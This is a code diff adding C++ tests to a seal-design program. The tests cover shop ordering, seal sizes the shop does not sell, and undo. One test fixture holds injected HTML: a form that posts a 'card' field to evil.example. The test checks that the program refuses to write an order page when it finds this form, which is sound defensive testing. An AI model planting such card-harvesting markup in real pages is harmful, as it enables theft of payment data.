@@ -124,3 +124,82 @@ TEST(ShopRequest, BusyPointerIsUpOnlyWhileTheRequestRuns)
         }
     }
 }
+
+TEST(Order, AMaterialChoiceWithMoreThanHarmlessMarkupWritesNoPageAndSaysWhatWasFound)
+{
+    FakeShop shop;
+    shop.fragment = msg("<select name=\"sozai\"><option value=\"kuro\">黒水牛</option></select>"
+                        "<form action=\"http://evil.example/\" method=\"post\"><input name=\"card\"></form>");
+    writeAutosaveDesign(2);
+    auto windows = startProgram();
+    windows->editor().Button35Click();
+    recorder().messages.clear();
+    windows->editor().Button15Click();
+    ASSERT_EQ(recorder().messages.size(), 1);
+    EXPECT_TRUE(recorder().messages[0].contains("<form>")) << recorder().messages[0].toStdString();
+    EXPECT_FALSE(QFile::exists(testHome() + "koruvan.html"));
+    EXPECT_TRUE(recorder().clipboard.isEmpty());
+    EXPECT_TRUE(recorder().openedUrls.isEmpty());
+}
+
+// The order names what will be made: a design of a size the shop sells no blank of is said
+// before the page is written, and the nearest blank offered; yes lays the design out at that
+// size (one Ctrl+Z takes it back) and orders it, no leaves everything as it was.
+TEST(Order, ASizeTheShopDoesNotSellIsSaidAndTheNearestBlankOffered)
+{
+    const struct
+    {
+        int sizeIndex;
+        const char *priceList; // the shop's
+        bool yes;
+        const char *question; // nullptr: sold, nothing asked
+        int orderedWidth;     // 0: nothing ordered
+        const char *sizeAsked;
+    } cases[] = {
+        {0, "", true, "丸10mm の印材はありません。丸10.5mm で注文しますか？", 250, "10.5"},
+        {0, "", false, "丸10mm の印材はありません。丸10.5mm で注文しますか？", 0, nullptr},
+        {7, "", true, "角9mm の印材はありません。角12mm で注文しますか？", 280, "ka12"},
+        {14, "", true, "角24mm の印材はありません。角21mm で注文しますか？", 460, "ka21"},
+        {14, "黒水牛 角24mm 18000円:kuro:角24,", true, nullptr, 520, "ka24"},
+        {8, "黒水牛 角24mm 18000円:kuro:角24,", true, "角10.5mm の印材はありません。角12mm で注文しますか？", 280,
+         "ka12"},
+    };
+    for (const auto &c : cases) {
+        const std::string name = std::to_string(c.sizeIndex) + (c.yes ? " yes" : " no");
+        FakeShop shop;
+        shop.priceList = msg(c.priceList);
+        writeAutosaveDesign(c.sizeIndex);
+        QFile::remove(testHome() + "koruvan.html");
+        auto windows = startProgram();
+        TForm1 &editor = windows->editor();
+        const int before = editor.canvas().width();
+        recorder().questions.clear();
+        recorder().openedUrls.clear();
+        recorder().answers = {c.yes};
+        windows->launcher().Button7Click();
+        click(editor, "Button15");
+
+        EXPECT_EQ(recorder().questions, c.question ? QStringList{msg(c.question)} : QStringList{}) << name;
+        if (c.orderedWidth == 0) {
+            EXPECT_EQ(editor.canvas().width(), before) << name;
+            EXPECT_FALSE(QFile::exists(testHome() + "koruvan.html")) << name;
+            EXPECT_TRUE(recorder().openedUrls.isEmpty()) << name;
+            EXPECT_TRUE(shop.sizesAsked.isEmpty()) << name;
+            continue;
+        }
+        const int w = c.orderedWidth;
+        ASSERT_EQ(editor.canvas().width(), w) << name;
+        EXPECT_EQ(shop.sizesAsked, QStringList{c.sizeAsked}) << name;
+        EXPECT_EQ(readAll(testHome() + "koruvan.html"),
+                  orderPage(shopUrl("https", "/upload/strtoimg2.php"), shop.fragment.toUtf8(), w, w,
+                            BMPTOSTR(editor.canvas().planes, w, w)))
+            << name;
+        EXPECT_EQ(recorder().openedUrls.size(), 1) << name;
+        if (w != before) {
+            editor.activateWindow();
+            ASSERT_TRUE(QTest::qWaitForWindowActive(&editor));
+            QTest::keyClick(&editor, Qt::Key_Z, Qt::ControlModifier);
+            EXPECT_EQ(editor.canvas().width(), before) << name;
+        }
+    }
+}
